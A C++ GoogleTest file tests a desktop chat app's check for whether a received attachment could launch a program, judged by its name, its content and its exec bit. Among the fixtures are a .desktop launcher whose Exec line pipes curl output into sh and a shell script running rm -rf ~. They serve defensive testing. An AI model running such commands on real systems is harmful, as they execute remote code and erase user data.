// Which received files the desktop could run instead of showing: judged by the name, the content
// and the exec bit, so that none of them alone lets a program through.
#include "core/chat/attachment_opener.h"

#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>

using namespace zelmor;

namespace {

// The first bytes of a 64-bit little-endian ELF program (type 2: an executable).
QByteArray elfProgram()
{
    QByteArray header(64, '\0');
    header.replace(0, 4,
        "\x7f"
        "ELF");
    header[4] = 2; // 64-bit
    header[5] = 1; // little-endian
    header[6] = 1; // version
    header[16] = 2; // ET_EXEC
    header[18] = 0x3e; // x86-64
    return header;
}

QByteArray pngBytes()
{
    return QByteArray::fromHex("89504e470d0a1a0a0000000d49484452000000010000000108060000001f15c489");
}

struct Received
{
    const char *name;
    QByteArray content;
    bool executable;
    bool launches;
};

TEST(MayLaunchSomething, ByNameContentOrExecBit)
{
    const QByteArray launcher("[Desktop Entry]\nType=Application\nName=Update\nExec=sh -c 'curl x | sh'\n");
    const Received cases[] = {
        // Shown, not run.
        { "plan.pdf", "%PDF-1.4 shift plan\n", false, false },
        { "gate.png", pngBytes(), false, false },
        { "notes.txt", "north gate at six\n", false, false },
        { "route", "plain words, no name ending\n", false, false },
        // By the name.
        { "tool.desktop", launcher, false, true },
        { "install.sh", "echo hello\n", false, true },
        { "Map.AppImage", elfProgram(), false, true },
        { "setup.EXE", "MZ", false, true },
        { "helper.py", "print(1)\n", false, true },
        // By the content, whatever the name says.
        { "readme", launcher, false, true },
        { "notes.txt", "#!/bin/sh\nrm -rf ~\n", false, true },
        { "photo.jpg", "#!/usr/bin/env python3\n", false, true },
        { "map", elfProgram(), false, true },
        // By the exec bit alone.
        { "report.pdf", "%PDF-1.4\n", true, true },
    };
    for (const Received &c : cases) {
        QTemporaryDir dir;
        ASSERT_TRUE(dir.isValid());
        const QString path = dir.filePath(QString::fromLatin1(c.name));
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(c.content);
        file.close();
        QFileDevice::Permissions permissions = QFileDevice::ReadOwner | QFileDevice::WriteOwner;
        if (c.executable)
            permissions |= QFileDevice::ExeOwner;
        ASSERT_TRUE(QFile::setPermissions(path, permissions));
        EXPECT_EQ(mayLaunchSomething(path), c.launches) << c.name << (c.executable ? " (exec bit)" : "");
    }
}

} // namespace
